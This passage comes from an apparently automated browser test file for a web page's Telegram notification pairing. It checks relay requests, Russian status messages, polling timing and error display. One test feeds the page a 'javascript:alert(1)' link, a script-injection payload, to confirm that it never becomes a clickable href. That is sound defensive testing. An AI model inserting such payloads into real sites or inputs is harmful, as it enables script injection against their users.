          const pairs = (await fake.requestsTo(TG_RELAY)).map((r) => JSON.parse(r.body)).filter((b) => b.action === 'pair');
          assert.deepEqual(pairs.map((b) => [b.code, b.device_id]), [[code[1], 'dev-7']]);
          assert.ok(await isVisible(page, 'tg-open-link'));
          assert.equal(await textOf(page, 'tg-open-link'), 'Открыть @QmTestBot');
          assert.equal(await page.getAttribute('#tg-open-link', 'href'), 'https://t.me/QmTestBot');
          assert.equal(await textOf(page, 'tg-status'), 'ждём подтверждения… (обновите через 10 секунд)');

          // Every 4 s a status call; once the relay reports the link, the
          // status says so, the code box goes and the polling ends.
          assert.equal(statusCalls(), 0);
          await page.clock.runFor(4000);
          await settle(page);
          assert.equal(statusCalls(), 1);
          await fake.control('relay-reply', { path: TG_RELAY, action: 'poll', body: '{"linked": true}', times: 1 });
          await page.clock.runFor(4000);
          await settle(page);
          assert.equal(await textOf(page, 'tg-status'), 'привязано ✓ уведомления будут приходить в Telegram');
          assert.ok(!(await isVisible(page, 'tg-code-box')));
          await page.clock.runFor(12000);
          await settle(page);
          assert.equal(statusCalls(), 2);

          // Never linked: two clicks poll twice per tick, and nothing is
          // asked after 120 s; the status stays as it was.
          await page.click('#tg-pair-btn');
          await settle(page);
          await page.click('#tg-pair-btn');
          await settle(page);
          await page.clock.runFor(4000);
          await settle(page);
          assert.equal(statusCalls(), 4);
          await page.clock.runFor(116000);
          await settle(page);
          assert.equal(statusCalls(), 2 + 2 * 30);
          await page.clock.runFor(20000);
          await settle(page);
          assert.equal(statusCalls(), 2 + 2 * 30);
          assert.equal(await textOf(page, 'tg-status'), 'ждём подтверждения… (обновите через 10 секунд)');

          // A relay that refuses with an object: its default text form.
          await fake.control('relay-reply', {
            path: TG_RELAY, action: 'pair', body: JSON.stringify({ ok: false, error: { code: 42 } }),
          });
          await page.click('#tg-pair-btn');
          await settle(page);
          assert.equal(await textOf(page, 'tg-status'), '[object Object]');

          // A link that is no web address never becomes one (the reply is
          // rewritten here: the server itself only builds https links).
          await page.route('**/api/telegram/pair', (route) => route.fulfill({
            contentType: 'application/json',
            body: JSON.stringify({ ok: true, code: '123456', bot: 'QmTestBot', link: 'javascript:alert(1)' }),
          }));
          await page.click('#tg-pair-btn');
          await settle(page);
          assert.equal(await textOf(page, 'tg-code-box'), 'Код: 123456 — отправьте его боту в Telegram');
          assert.ok(!(await isVisible(page, 'tg-open-link')));
          assert.equal(await page.getAttribute('#tg-open-link', 'href'), null);
          await page.unroute('**/api/telegram/pair');
        });
      });
    });
  });
});
